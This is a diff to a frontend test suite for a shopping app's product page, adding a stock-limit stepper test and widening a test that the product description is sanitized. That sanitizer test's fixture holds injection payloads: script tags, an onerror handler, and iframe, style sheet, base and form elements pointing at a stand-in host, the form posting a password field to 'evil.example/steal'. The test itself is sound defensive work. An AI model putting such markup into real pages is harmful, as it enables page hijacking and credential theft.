@@ -92,6 +92,23 @@ describe('product detail', () => {
     expect(screen.page.query).toEqual({ type: 'product', productId: COFFEE, skuId: sku.id, quantity: '2' })
   })
 
+  it('the stepper stops at the remaining stock, and exactly that many are quoted at checkout', async () => {
+    const screen = await mountApp({
+      url: `/pages/product/detail?id=${COFFEE}`,
+      signedInAs: 1,
+      prepare: (_p, backend) => void (findProduct(backend.state.catalog, COFFEE)!.skus[0]!.stock = 2),
+    })
+    await screen.waitForText('规格选择')
+    await screen.tap('立即购买')
+    for (let i = 0; i < 3; i++) await tapInSheet(screen, '+')
+    expect(sheet(screen).querySelector('.sku-stepper__value')?.textContent).toBe('2')
+    await tapInSheet(screen, '立即购买')
+    await screen.waitForRoute('pages/order/confirm')
+    expect(screen.page.query.quantity).toBe('2')
+    await screen.waitForText('共2件')
+    expect(screen.has('库存不足')).toBe(false)
+  })
+
   it('a sold-out value is disabled until the other axis allows it', async () => {
     const screen = await open()
     await screen.tap('规格选择')
@@ -102,19 +119,22 @@ describe('product detail', () => {
     expect(chip('深度烘焙').getAttribute('aria-disabled')).toBe('false')
   })
 
-  it('draws the description without scripts, handlers or frames', async () => {
+  it('draws the description without scripts, handlers, frames, style sheets or forms', async () => {
     const screen = await mountApp({
       url: `/pages/product/detail?id=${COFFEE}`,
       prepare: (_p, backend) => {
         findProduct(backend.state.catalog, COFFEE)!.detailHtml =
           '<p style="color:red">好豆子</p><script>window.__hacked = 1</script>' +
-          '<img src="/static/images/x.png" width="750" onerror="window.__hacked = 2"><iframe src="https://evil.example"></iframe>'
+          '<img src="/static/images/x.png" width="750" onerror="window.__hacked = 2"><iframe src="https://evil.example"></iframe>' +
+          // Kept by the library by default, refused by the app: a style sheet would restyle the page, a form would post elsewhere.
+          '<style>.buy-bar { display: none }</style><link rel="stylesheet" href="https://evil.example/x.css"><base href="https://evil.example/">' +
+          '<form action="https://evil.example/steal"><input name="pwd"><textarea></textarea><select><option>1</option></select><button>提交</button></form>'
       },
     })
     await screen.waitForText('详情展示')
     const html = screen.pageElement.querySelector('.detail-card__html')!
     expect(html.textContent).toContain('好豆子')
-    expect(html.querySelector('script, iframe')).toBeNull()
+    expect(html.querySelector('script, iframe, style, link, base, form, input, textarea, select, button')).toBeNull()
     const img = html.querySelector('img')!
     expect(img.getAttribute('onerror')).toBeNull()
     expect(img.getAttribute('width')).toBeNull()
